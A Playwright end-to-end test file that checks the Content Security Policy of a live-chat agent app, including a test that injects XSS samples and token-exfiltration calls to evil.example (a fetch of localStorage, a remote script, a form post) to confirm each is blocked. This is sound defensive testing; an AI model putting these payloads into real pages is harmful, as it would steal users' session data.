import { expect, Page, test } from '@playwright/test';

import {
  animationsSettled,
  collectDialogs,
  DEMO_AGENT,
  openLogin,
  SimControl,
  signIn,
  tabButton,
  typeCredentials,
} from './helpers';
import { openComposer, prepareWorld } from './composer-helpers';
import { fromThePage, HostileSim, PWNED, pwned, watchPolicy } from './hostile-helpers';

/** The origin of the app and simulator this test's project runs against. */
const e2eOrigin = () => new URL(String(test.info().project.use.baseURL)).origin;
const SHOTS = 'e2e/screenshots';

/** Reads the policy of the served start page: directive name → its sources. */
async function servedPolicy(page: Page): Promise<{ html: string; policy: Map<string, string[]> }> {
  // Fetches the file as served, without running it, so nothing that scripts later change in the
  // page can affect the result.
  const res = await page.request.get('/index.html');
  expect(res.ok()).toBeTruthy();
  const html = await res.text();
  // Matches only a tag with http-equiv directly before content and both in double quotes. Any
  // other spelling gives a count of 0 and fails on the next line instead of passing unread.
  const metas = [...html.matchAll(/<meta\s+http-equiv="Content-Security-Policy"\s+content="([^"]*)"/gi)];
  expect(metas.length, 'one policy in index.html').toBe(1);
  const policy = new Map<string, string[]>();
  // Quotes may be written as entities in the attribute, so they are restored first. A part such as
  // "img-src 'self' data:" then gives the name img-src and the sources 'self' and data:.
  for (const part of metas[0]![1]!.replace(/&quot;/g, '"').split(';')) {
    const [name, ...sources] = part.trim().split(/\s+/);
    // A semicolon at the end leaves an empty part with an empty name, which is skipped.
    if (name) policy.set(name, sources);
  }
  return { html, policy };
}

/** Moves the app to an address the way its own links do (a history entry the router follows). */
async function goInApp(page: Page, path: string): Promise<void> {
  // pushState alone fires no popstate event, so one is dispatched by hand for the router. The page
  // is not reloaded, and its state carries on. The path is passed as an argument because the
  // function runs in the browser and cannot see this scope.
  await page.evaluate((to) => {
    history.pushState({}, '', to);
    dispatchEvent(new PopStateEvent('popstate', { state: {} }));
  }, path);
  // Slashes and question marks are escaped and the end is anchored, so "/chat-detail" matches
  // whatever the origin is but not a longer path.
  await expect(page).toHaveURL(new RegExp(`${path.replace(/[/?]/g, '\\$&')}$`));
}

test.describe('content security policy', () => {
  test('the built page allows scripts only from its own files and talks only to the configured service', async ({
    page,
  }) => {
    const { html, policy } = await servedPolicy(page);
    const expected: [directive: string, sources: string[]][] = [
      ['default-src', ["'none'"]],
      ['script-src', ["'self'"]],
      ['object-src', ["'none'"]],
      ['base-uri', ["'self'"]],
      ['form-action', ["'none'"]],
      ['img-src', ["'self'", 'data:']],
      ['connect-src', ["'self'", e2eOrigin()]],
      ['media-src', ["'self'"]],
      ['font-src', ["'self'"]],
      ['manifest-src', ["'self'"]],
      ['worker-src', ["'self'"]],
    ];
    for (const [directive, sources] of expected) expect(policy.get(directive), directive).toEqual(sources);
    const styles = policy.get('style-src') ?? [];
    expect(styles.filter((s) => s !== "'unsafe-inline'")).toEqual(["'self'"]);
    for (const [directive, sources] of policy) {
      expect(sources, `${directive} allows no eval`).not.toContain("'unsafe-eval'");
      if (directive.startsWith('script')) expect(sources, directive).not.toContain("'unsafe-inline'");
    }
    // Nothing in the page itself needs an exception: no inline script, no inline handler.
    expect(html).not.toMatch(/<script(?![^>]*\ssrc=)[^>]*>/i);
    expect(html).not.toMatch(/\son[a-z]+\s*=/i);
  });

  test('every screen opens under the policy without a single violation', async ({ page }) => {
    const sim = new SimControl(page.request);
    const hostile = new HostileSim(page.request);
    await sim.reset({ endSessions: true });
    const policy = await watchPolicy(page);
    const dialogs = collectDialogs(page);
    const clean = async (where: string) => {
      expect(await policy.violations(), where).toEqual([]);
    };

    await test.step('sign-in, with the service refusing', async () => {
      const screen = await openLogin(page);
      await hostile.refuse('AuthenticateMobileUserV2', 'The email address or password is incorrect.');
      await typeCredentials(page, DEMO_AGENT.email, DEMO_AGENT.password);
      await screen.loginButton.click();
      await expect(screen.errorCard).toContainText('The email address or password is incorrect.');
      // Icons are fetched from the app's own files: the policy must let them through.
      await expect
        .poll(() => screen.errorCard.locator('ion-icon').evaluate((icon) => !!icon.shadowRoot?.querySelector('svg')))
        .toBe(true);
      await clean('sign-in');
      await sim.clearFaults();
    });

    await test.step('the three tabs', async () => {
      await signIn(page);
      await expect(page.locator('link[rel="stylesheet"]')).toHaveCount(1);
      for (const tab of ['Chats', 'Settings', 'Visitors'] as const) {
        await tabButton(page, tab).click();
        await expect(tabButton(page, tab)).toHaveClass(/tab-selected/);
      }
      await clean('tabs');
    });

    await test.step('the settings sheets', async () => {
      await tabButton(page, 'Settings').click();
      for (const row of ['Preferences', 'Default Message']) {
        await page.locator('page-settings ion-item').filter({ hasText: row }).click();
        const sheet = page.locator('ion-modal.settings-sheet');
        await expect(sheet).toBeVisible();
        await animationsSettled(page);
        await sheet.evaluate((modal: HTMLIonModalElement) => modal.dismiss());
        await expect(sheet).toHaveCount(0);
      }
      await clean('settings sheets');
    });

    await test.step('an incoming chat, accepted, and a refused action notice', async () => {
      await tabButton(page, 'Visitors').click();
      const { VisitorGuid } = await sim.addVisitor({ FirstName: 'Ada' });
      await sim.openChat(VisitorGuid, { referrer: 'https://shop.example/pricing', message: 'Hello' });
      await expect(page.locator('ion-modal.app-notice-modal')).toBeVisible();
      await expect(page.locator('.notice-description').last()).toHaveText(
        'Incoming chat from https://shop.example/pricing',
      );
      await page.screenshot({ path: `${SHOTS}/csp-incoming-chat.png` });
      await page.locator('ion-modal.app-notice-modal').getByRole('button', { name: 'Accept' }).click();
      await expect(page).toHaveURL(/\/tabs\/chats$/);
      await expect(page.locator('ion-modal.app-notice-modal')).toHaveCount(0);

      const second = await sim.addVisitor({ FirstName: 'Bo' });
      await hostile.refuse('acceptIncomingChat', 'This chat was accepted by another agent.');
      await sim.openChat(second.VisitorGuid, {});
      await page.locator('ion-modal.app-notice-modal').getByRole('button', { name: 'Accept' }).click();
      const notice = page.locator('ion-modal.app-notice-modal').last();
      await expect(notice.locator('.notice-description')).toHaveText('This chat was accepted by another agent.');
      await notice.getByRole('button', { name: 'OK' }).click();
      await expect(page.locator('ion-modal.app-notice-modal')).toHaveCount(0);
      await sim.clearFaults();
      await clean('incoming chat');
    });

    await test.step('chat and transfer screens', async () => {
      for (const path of ['/chat-detail', '/transfer-chat']) {
        await goInApp(page, path);
        await expect(page.locator(`page-${path.slice(1)}`)).toBeVisible();
      }
      await goInApp(page, '/tabs/visitors');
      await clean('chat screens');
    });

    await test.step('the message sound loads from the app', async () => {
      const sounds = await page.evaluate(() =>
        performance
          .getEntriesByType('resource')
          .map((e) => e.name)
          .filter((name) => name.endsWith('.mp3')),
      );
      expect(sounds.length).toBeGreaterThan(0);
      await clean('sounds');
    });

    await test.step('the notices test page, in the dark palette too', async () => {
      await page.emulateMedia({ colorScheme: 'dark' });
      await page.goto('/_harness/notices');
      await expect(page.getByRole('button', { name: 'Raise alert' })).toBeVisible();
      for (const [button, answer] of [
        ['Raise alert', 'OK'],
        ['Raise confirmation', 'Decline'],
      ] as const) {
        await page.getByRole('button', { name: button }).click();
        const notice = page.locator('ion-modal.app-notice-modal').last();
        await notice.getByRole('button', { name: answer }).click();
        await expect(page.locator('ion-modal.app-notice-modal')).toHaveCount(0);
      }
      await page.getByRole('button', { name: 'Show toast' }).click();
      await expect(page.locator('ion-toast')).toBeVisible();
      await page.screenshot({ path: `${SHOTS}/csp-harness-dark.png` });
      // The test page feeds its notices markup with inline handlers on purpose: the sanitiser reading it
      // is reported, nothing of it ever reaches the page.
      expect(fromThePage(await policy.violations()), 'notices page').toEqual([]);
    });

    expect(dialogs).toEqual([]);
    expect(await pwned(page)).toBe(false);
  });

  test('the composer and its canned-message picker work under the policy', async ({ page, request }) => {
    const sim = new SimControl(request);
    const policy = await watchPolicy(page);
    const world = await prepareWorld(sim, request, true);
    const c = await openComposer(page, world);
    await c.hashButton.click();
    await expect(c.rows.first()).toBeVisible();
    await c.rows.first().click();
    await expect(c.input).not.toHaveValue('');
    await c.sendButton.click();
    await expect(c.input).toHaveValue('');
    expect(await policy.violations()).toEqual([]);
  });

  test('script that gets into the page anyway is refused, and so is sending the token elsewhere', async ({ page }) => {
    const sim = new SimControl(page.request);
    await sim.reset({ endSessions: true });
    const policy = await watchPolicy(page);
    const dialogs = collectDialogs(page);
    await signIn(page);

    // Each case is what a sanitiser slip would let through; the second column is the directive that stops it.
    const cases: [name: string, directive: RegExp, inject: () => void][] = [
      [
        'an inline script element',
        /^script-src/,
        () => {
          const s = document.createElement('script');
          s.textContent = 'window.__pwned = localStorage';
          document.body.append(s);
        },
      ],
      [
        'an inline event handler',
        /^script-src/,
        () => {
          document.body.insertAdjacentHTML('beforeend', '<img src="assets/none.png" onerror="window.__pwned = 1">');
        },
      ],
      [
        'a javascript: address',
        /^script-src/,
        () => {
          const a = document.createElement('a');
          a.href = 'javascript:window.__pwned = 1';
          document.body.append(a);
          a.click();
        },
      ],
      [
        'code from text (eval)',
        /^script-src/,
        () => {
          setTimeout('window.__pwned = 1' as unknown as () => void, 0);
        },
      ],
      [
        'a script from another site',
        /^script-src/,
        () => {
          const s = document.createElement('script');
          s.src = 'https://evil.example/steal.js';
          document.body.append(s);
        },
      ],
      [
        'a request to another site',
        /^connect-src$/,
        () => {
          void fetch('https://evil.example/collect?t=' + encodeURIComponent(JSON.stringify(localStorage))).catch(
            () => undefined,
          );
        },
      ],
      [
        'an image from another site',
        /^img-src$/,
        () => {
          new Image().src = 'https://evil.example/pixel.png';
        },
      ],
      [
        'a frame',
        /^frame-src$/,
        () => {
          const f = document.createElement('iframe');
          f.src = 'https://evil.example/';
          document.body.append(f);
        },
      ],
      [
        'a plugin object',
        /^object-src$/,
        () => {
          const o = document.createElement('object');
          o.data = 'https://evil.example/x.swf';
          document.body.append(o);
        },
      ],
      [
        'a base address elsewhere',
        /^base-uri$/,
        () => {
          document.querySelector('base')!.href = 'https://evil.example/';
        },
      ],
      [
        'a form posted elsewhere',
        /^form-action$/,
        () => {
          // Aimed at a frame of its own, so that the app's page itself never starts to navigate.
          const sink = document.createElement('iframe');
          sink.name = 'form-sink';
          document.body.append(sink);
          const f = document.createElement('form');
          f.action = 'https://evil.example/collect';
          f.method = 'post';
          f.target = 'form-sink';
          document.body.append(f);
          f.submit();
        },
      ],
    ];

    for (const [name, directive, inject] of cases) {
      await test.step(name, async () => {
        await policy.clear();
        await page.evaluate(inject);
        await expect
          .poll(async () => (await policy.violations()).map((v) => v.directive).filter((d) => directive.test(d)))
          .not.toEqual([]);
        await page.waitForTimeout(100);
        expect(await pwned(page), `${PWNED} set by ${name}`).toBe(false);
        expect(new URL(page.url()).origin).toBe(e2eOrigin());
        expect(new URL(await page.evaluate(() => document.baseURI)).origin).toBe(e2eOrigin());
      });
    }
    expect(dialogs).toEqual([]);
    // The app is still the app: the tabs still answer.
    await tabButton(page, 'Settings').click();
    await expect(page.locator('page-settings')).toBeVisible();
  });
});
